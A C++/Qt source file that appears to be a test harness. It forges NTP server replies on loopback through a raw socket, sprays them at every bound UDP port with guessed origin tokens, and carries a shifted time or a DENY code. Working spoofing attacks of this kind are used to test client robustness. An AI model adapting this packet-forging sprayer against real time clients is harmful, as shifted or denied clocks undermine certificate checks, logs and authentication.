#include "blindsprayer.h"

#include <QFile>
#include <QList>
#include <QSet>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <cstring>
#include <ctime>
#include <vector>

namespace {
constexpr std::int64_t NtpToUnixSeconds = 2208988800;
constexpr std::size_t IpHeaderSize = 20;
constexpr std::size_t UdpHeaderSize = 8;
constexpr std::size_t NtpSize = 48;
// Tokens tried each round, relative to the uptime: the request was sent a
// little before the forgery goes, and clocks are read a little apart.
constexpr int TokensBehind = 40;
constexpr int TokensAhead = 5;
// A pause between rounds, so the flood does not crowd out the genuine reply:
// the forgeries pass the peer filter as the server's, so only the socket's
// buffer holds them, and a reader held up by a loaded machine must find room
// left in it after several rounds.
constexpr auto RoundPause = std::chrono::milliseconds(20);

std::int64_t Now(clockid_t clock)
{
    timespec t{};
    clock_gettime(clock, &t);
    return std::int64_t(t.tv_sec) * 1'000'000'000 + t.tv_nsec;
}

void Put32(std::uint8_t *at, std::uint32_t value)
{
    const std::uint32_t big = htonl(value);
    std::memcpy(at, &big, 4);
}

void Put16(std::uint8_t *at, std::uint16_t value)
{
    const std::uint16_t big = htons(value);
    std::memcpy(at, &big, 2);
}

void PutNtpTime(std::uint8_t *at, std::int64_t unixNs)
{
    const std::int64_t seconds = unixNs / 1'000'000'000;
    const std::int64_t ns = unixNs % 1'000'000'000;
    Put32(at, std::uint32_t(seconds + NtpToUnixSeconds));
    Put32(at + 4, std::uint32_t((ns << 32) / 1'000'000'000));
}

// Every UDP port bound on this namespace's loopback or wildcard, but `except`.
QSet<quint16> VictimPorts(quint16 except)
{
    QSet<quint16> ports;
    for (const char *table : {"/proc/net/udp", "/proc/net/udp6"}) {
        QFile file(QString::fromLatin1(table));
        if (!file.open(QIODevice::ReadOnly))
            continue;
        const QList<QByteArray> lines = file.readAll().split('\n');
        for (qsizetype i = 1; i < lines.size(); ++i) {
            const QList<QByteArray> fields = lines[i].simplified().split(' ');
            if (fields.size() < 2)
                continue;
            const quint16 port = quint16(fields[1].mid(fields[1].lastIndexOf(':') + 1).toUShort(nullptr, 16));
            if (port != 0 && port != except)
                ports.insert(port);
        }
    }
    return ports;
}
} // namespace

BlindSprayer::BlindSprayer(quint16 serverPort, double forgedAheadSeconds, bool deny)
    : serverPort(serverPort)
    , forgedAheadSeconds(forgedAheadSeconds)
    , deny(deny)
{
    // IPPROTO_RAW: the datagram carries its own IP header, so any source can be written.
    socket = ::socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
    if (socket < 0) {
        error = QStringLiteral("no raw socket: %1").arg(QString::fromLocal8Bit(std::strerror(errno)));
        return;
    }
    thread = std::thread([this] { Spray(); });
}

BlindSprayer::~BlindSprayer()
{
    stop = true;
    if (thread.joinable())
        thread.join();
    if (socket >= 0)
        ::close(socket);
}

void BlindSprayer::Spray()
{
    std::vector<std::uint8_t> packet(IpHeaderSize + UdpHeaderSize + NtpSize, 0);
    std::uint8_t *ip = packet.data();
    std::uint8_t *udp = ip + IpHeaderSize;
    std::uint8_t *ntp = udp + UdpHeaderSize;
    ip[0] = 0x45; // version 4, five words of header
    Put16(ip + 2, std::uint16_t(packet.size()));
    ip[8] = 64; // time to live
    ip[9] = IPPROTO_UDP;
    Put32(ip + 12, INADDR_LOOPBACK); // the server's address as the source; the kernel fills the checksum
    Put32(ip + 16, INADDR_LOOPBACK);
    Put16(udp, serverPort);
    Put16(udp + 4, std::uint16_t(UdpHeaderSize + NtpSize)); // checksum 0: none, which IPv4 allows
    // LI 0, version 4, mode 4; stratum 2 (or a DENY), poll 2^6, precision about a microsecond.
    ntp[0] = 0x24;
    ntp[1] = deny ? 0 : 2;
    ntp[2] = 6;
    ntp[3] = 0xEC;
    std::memcpy(ntp + 12, deny ? "DENY" : "\x7F\x00\x00\x01", 4);

    sockaddr_in to{};
    to.sin_family = AF_INET;
    to.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    while (!stop) {
        const QSet<quint16> victims = VictimPorts(serverPort);
        const auto uptimeMs = std::uint32_t(Now(CLOCK_MONOTONIC) / 1'000'000);
        const std::int64_t forgedNs = Now(CLOCK_REALTIME) + std::int64_t(forgedAheadSeconds * 1e9);
        PutNtpTime(ntp + 16, forgedNs - 1'000'000'000);
        PutNtpTime(ntp + 32, forgedNs);
        PutNtpTime(ntp + 40, forgedNs);
        for (const quint16 victim : victims) {
            Put16(udp + 2, victim);
            to.sin_port = htons(victim);
            for (int offset = -TokensBehind; offset <= TokensAhead; ++offset) {
                Put32(ntp + 24, uptimeMs + std::uint32_t(offset));
                Put32(ntp + 28, 0);
                if (::sendto(socket, packet.data(), packet.size(), 0, reinterpret_cast<const sockaddr *>(&to), sizeof to)
                    == ssize_t(packet.size()))
                    ++sent;
            }
        }
        std::this_thread::sleep_for(RoundPause);
    }
}
